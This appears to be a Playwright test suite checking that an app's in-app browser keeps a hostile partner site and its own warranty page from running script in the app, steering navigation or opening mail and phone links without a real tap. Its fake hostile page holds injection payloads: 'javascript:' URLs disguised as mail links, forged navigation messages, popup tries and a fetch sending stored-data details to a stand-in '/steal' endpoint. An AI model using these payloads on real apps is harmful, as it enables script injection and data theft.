// A hostile site reached from the in-app browser tries to run script in the app's origin: through
// navigation messages dressed as mail links, script and data addresses, popups and top navigation.
import { test, expect, type Page } from '@playwright/test';

/**
 * The .example ending is reserved and belongs to no real site. Requests to it are answered by the
 * route handler below and do not leave the test.
 */
const HOSTILE = 'https://hostile.example';

// Every way the hostile page has to reach the app's origin. Each one that works sets `pwned`
// on the app's window or calls home to /steal.
const hostilePage = `<!doctype html><html><head><title>Partner</title></head><body><h1>Partner offers</h1><script>
var grab = "(async function(){top.pwned=location.origin;var r=indexedDB.open('tarvello.secure');r.onsuccess=function(){fetch('${HOSTILE}/steal?k='+r.result.objectStoreNames.length,{mode:'no-cors'})}})()";
var tries = [
  'javascript:' + grab + '//mailto:',
  'javascript:top.pwned=1//mailto:a@b.example',
  'JavaScript:top.pwned=2//tel:1',
  'java\\nscript:top.pwned=3//mailto:',
  'data:text/html,<script>top.pwned=4<\\/script>//mailto:',
  '${HOSTILE}/next',
  'mailto:victim@tarvello.example',
  'tel:+4930123456',
];
for (var i = 0; i < tries.length; i++) {
  parent.postMessage({ type: 'qiv-nav', href: tries[i] }, '*');
  parent.postMessage({ type: 'qiv-nav', key: '', href: tries[i] }, '*');
  top.postMessage({ type: 'qiv-nav', href: tries[i] }, '*');
}
parent.postMessage({ type: 'qiv-title', title: 'Sign in again' }, '*');
try { top.location.href = 'javascript:top.pwned=5'; } catch (e) {}
try { window.open('javascript:opener.pwned=6'); } catch (e) {}
try { window.open('${HOSTILE}/popup'); } catch (e) {}
try { parent.document.title = 'pwned'; } catch (e) {}
setTimeout(function () { fetch('${HOSTILE}/done', { mode: 'no-cors' }); }, 300);
</script></body></html>`;

/**
 * Installs both routes before the app loads, walks from home to the policy page and waits for its
 * heading. The two returned arrays keep filling after the return, so callers can read later
 * requests from them. The extra markup goes in just before the end of the body.
 */
async function openWarrantyPolicy(page: Page, extra = '') {
  const hostileHits: string[] = [];
  const policyAuth: (string | undefined)[] = [];
  // The same page answers for any path of the host, so /partner, /moved, /next or /popup differ
  // only in what they reveal about how the request came about.
  await page.route(`${HOSTILE}/**`, (route) => {
    // Noted when the request arrives, before the answer. A no-cors fetch therefore counts too,
    // although the page that sent it cannot read the response.
    hostileHits.push(new URL(route.request().url()).pathname);
    return route.fulfill({ status: 200, contentType: 'text/html', body: hostilePage });
  });
  // The maker's page as served, with a link to a partner site and a script that moves the frame.
  await page.route('**/v1/Copywriting/WarrantyPolicy', async (route) => {
    // Playwright gives header names in lower case. A request without the header adds undefined, so
    // the array still has one entry per load.
    policyAuth.push(route.request().headers()['authorization']);
    // Fetches the real page, so the markup and scripts served by the service stay as they are and
    // only the end of the body changes.
    const res = await route.fetch();
    // Only the first closing body tag is replaced, and without one nothing would be added. Because
    // replace expands patterns such as $& in its second argument, extra must not contain them.
    const body = (await res.text()).replace(
      '</body>',
      `<p><a id="partner" href="${HOSTILE}/partner">Our partner</a></p>` +
        `<p><a id="mail" href="mailto:service@tarvello.example">Write to us</a></p>` +
        `<p><button id="move" onclick="location.href='${HOSTILE}/moved'">Partner deals</button></p>${extra}</body>`,
    );
    // Passing the fetched response keeps its status and headers, while body takes the place of the
    // content.
    return route.fulfill({ response: res, body });
  });
  await page.addInitScript(() => {
    if (sessionStorage.getItem('seeded')) return;
    sessionStorage.setItem('seeded', '1');
    localStorage.setItem('tarvello.first_boot', 'false');
  });
  await page.goto('/');
  // This locator is evaluated at each use and picks the last page that is not covered: home at
  // first, the browser page once that has been opened.
  const top = page.locator('.rt-page:not(.rt-covered)').last();
  await top.getByRole('tab', { name: 'More' }).click();
  await top.getByRole('button', { name: 'Warranty Policy', exact: true }).click();
  await expect(top).toHaveAttribute('data-route', 'BrowserRoute');
  const frame = top.frameLocator('iframe');
  // Waiting for the heading makes sure the frame has loaded before a caller clicks one of the
  // added controls.
  await expect(frame.locator('h1')).toHaveText('Warranty Policy');
  return { top, frame, hostileHits, policyAuth };
}

// Two ways to the same site: a link tapped by the user, and a button whose handler assigns
// location.href within the frame. The loop turns each pair into a test of its own.
for (const [road, control] of [
  ['a link the app opens in the view', '#partner'],
  ['the page moving its own frame', '#move'],
] as const) {
  test(`a hostile site reached by ${road} runs no script in the app and steers nothing`, async ({
    page,
    context,
  }) => {
    let dialogs = 0;
    // Once a dialog listener exists, Playwright leaves the dialog to it, and the page would hang
    // if it were not dismissed.
    page.on('dialog', (d) => {
      dialogs++;
      void d.dismiss();
    });
    const popups: string[] = [];
    // The test's own page existed before this listener was added, so the array holds only pages
    // opened later.
    context.on('page', (p) => popups.push(p.url()));
    const { top, frame, hostileHits } = await openWarrantyPolicy(page);

    await frame.locator(control).click();
    // The page says when it has tried everything (or the app is already reached).
    await expect.poll(() => hostileHits.some((p) => p === '/done' || p === '/steal')).toBe(true);
    // Allows late effects, such as a request or a popup still on its way, to show up. The checks
    // below expect nothing to have happened and would pass too easily if they ran early.
    await page.waitForTimeout(300);

    // The tries write different values, the origin or a number from 1 to 6, so a failure here
    // tells which of them ran.
    expect(await page.evaluate(() => (window as unknown as { pwned?: unknown }).pwned)).toBeUndefined();
    // The first page load and /done are expected and therefore not in the filter. A hit on /next
    // would mean that a navigation message from this site had moved the view.
    expect(hostileHits.filter((p) => p === '/steal' || p === '/next' || p === '/popup')).toEqual([]);
    expect(await page.title()).not.toBe('pwned');
    await expect(frame.locator('h1')).toHaveText('Partner offers');
    // Also covers the mail and phone addresses sent as messages, since a handed-on address opens a
    // new page, as the mail link test shows.
    expect(popups).toEqual([]);
    expect(dialogs).toBe(0);
    await expect(top).toHaveAttribute('data-route', 'BrowserRoute');
    // slice(1) drops the # of the selector, so #partner is saved as partner.png.
    await page.screenshot({ path: `test-results/browser-escape/${control.slice(1)}.png` });
  });
}

test('mail links of the maker page go outside the app; back shows the first page without the app headers', async ({
  page,
  context,
}) => {
  await page.addInitScript(() => {
    // Records the arguments of window.open and then calls the real function, so a page still
    // opens. The original is bound to window because browsers refuse the call on another receiver.
    const opened: unknown[] = ((window as unknown as { opened: unknown[] }).opened = []);
    const open = window.open.bind(window);
    window.open = (...args) => (opened.push(args), open(...args));
  });
  const { top, frame, policyAuth } = await openWarrantyPolicy(page);
  // The wait starts before the click; otherwise a page that opens quickly could be missed.
  const popup = context.waitForEvent('page');
  await frame.locator('#mail').click();
  // A new browsing context without a handle back to the app, which hands the address on.
  await (await popup).close().catch(() => undefined);
  // Comparing the whole list also proves that one tap led to exactly one opening.
  expect(await page.evaluate(() => (window as unknown as { opened: unknown[] }).opened)).toEqual([
    ['mailto:service@tarvello.example', '_blank', 'noopener,noreferrer'],
  ]);
  await expect(frame.locator('h1')).toHaveText('Warranty Policy');
  // The protocol would no longer be http: if the app's own window had followed the mail address.
  expect(await page.evaluate(() => location.protocol)).toBe('http:');

  await frame.locator('#partner').click();
  await expect(frame.locator('h1')).toHaveText('Partner offers');
  await top.getByRole('button', { name: 'back' }).click();
  await expect(frame.locator('h1')).toHaveText('Warranty Policy');
  // One load came from opening the page and one from going back. The first carries the app's
  // authorization header, the second must have none.
  expect(policyAuth).toHaveLength(2);
  expect(policyAuth[0]).toMatch(/^(Basic|Bearer) /);
  expect(policyAuth[1]).toBeUndefined();
});

test('the maker page cannot hand on mail or phone addresses by itself: only a tap opens one', async ({
  page,
}) => {
  await page.addInitScript(() => {
    const opened: unknown[] = ((window as unknown as { opened: unknown[] }).opened = []);
    // This version only records and returns null, so no real page opens and the list is the sole
    // evidence.
    window.open = (...args) => (opened.push(args), null);
  });
  // Clicks the page makes itself, and messages with the load key read from the page's own scripts.
  const selfClick = `<p><a id="tel" href="tel:+4930123456">Call us</a></p><script>
var key = ([].slice.call(document.scripts).map(function (s) { return s.textContent; }).join(' ')
  .match(/K='([0-9a-f]+)'/) || [])[1] || '';
function tryAll() {
  document.getElementById('mail').click();
  document.getElementById('tel').dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
  parent.postMessage({ type: 'qiv-nav', key: key, href: 'tel:+4930999' }, '*');
}
tryAll();
setTimeout(tryAll, 200);
</script>`;
  const { frame } = await openWarrantyPolicy(page, selfClick);
  // The added script tries at once and again after 200 ms, so 600 ms leaves time for both rounds
  // before the list is expected to be empty.
  await page.waitForTimeout(600);
  const opened = () => page.evaluate(() => (window as unknown as { opened: unknown[] }).opened);
  expect(await opened()).toEqual([]);
  // Playwright's click enters the browser as real input, unlike the click() and dispatchEvent
  // calls of the script. It must be the one thing that opens the address.
  await frame.locator('#tel').click();
  await expect.poll(opened).toEqual([['tel:+4930123456', '_blank', 'noopener,noreferrer']]);
});
